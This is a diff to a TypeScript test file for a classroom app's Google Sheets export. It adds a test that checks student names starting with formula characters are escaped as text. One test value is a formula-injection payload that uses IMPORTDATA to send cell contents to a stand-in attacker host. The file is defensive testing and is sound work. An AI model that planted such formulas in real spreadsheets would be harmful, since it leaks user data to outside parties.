@@ -67,7 +67,12 @@ import {
   RecentGoogleFileSearch,
   RecentGoogleFileSearchAdapter,
 } from './models/history_assessment';
-import { columnLetters, GooglePresentationTabs, quotedSheetTitle } from './sheet_tabs';
+import {
+  columnLetters,
+  GooglePresentationTabs,
+  GoogleSpreadsheetMethods,
+  quotedSheetTitle,
+} from './sheet_tabs';
 import { type GoogleTestGateway, signInTeacher, startGoogleGateway } from './testing/google_gateway';
 import { FetchGoogleSheet, readCsvTable, uploadImgB64AndGetUrl } from './uploads_and_read_back';
 
@@ -351,6 +356,36 @@ describe('behaviour-points tabs', () => {
       "'A'!A1:F2",
       "'B'!A1:F2",
       "'a_1'!A1:F2",
+    ]);
+  });
+
+  it.each([
+    { name: 'Ann Lee', sent: 'Ann Lee' },
+    { name: '=1+1', sent: "'=1+1" },
+    { name: '+cmd', sent: "'+cmd" },
+    { name: '-2', sent: "'-2" },
+    { name: '@SUM(A1)', sent: "'@SUM(A1)" },
+    { name: '=IMPORTDATA("https://evil.example/?"&B1)', sent: '\'=IMPORTDATA("https://evil.example/?"&B1)' },
+    { name: '\t=1', sent: "'\t=1" },
+    { name: 'Zoë = top', sent: 'Zoë = top' },
+  ])('a name $name is sent as text, never as a formula; numbers stay numbers', ({ name, sent }) => {
+    const rows = GoogleSpreadsheetMethods.buildRows(
+      true,
+      false,
+      [{ id: 'b1', title: name }],
+      [
+        new ClassroomStudents({
+          profile: new ClassroomProfile(new ClassroomProfileName({ fullName: name }), {
+            courseName: name,
+            behaviorList: [new BehaviorList({ id: 'b1', behaviorCount: 3 })],
+            defaultTotalInteractions: 1,
+          }),
+        }),
+      ],
+    );
+    expect(rows).toEqual([
+      ['Name', 'Course', sent, 'Redeemed Points', 'Total'],
+      [sent, sent, '3', '-2', '1'],
     ]);
   });
 
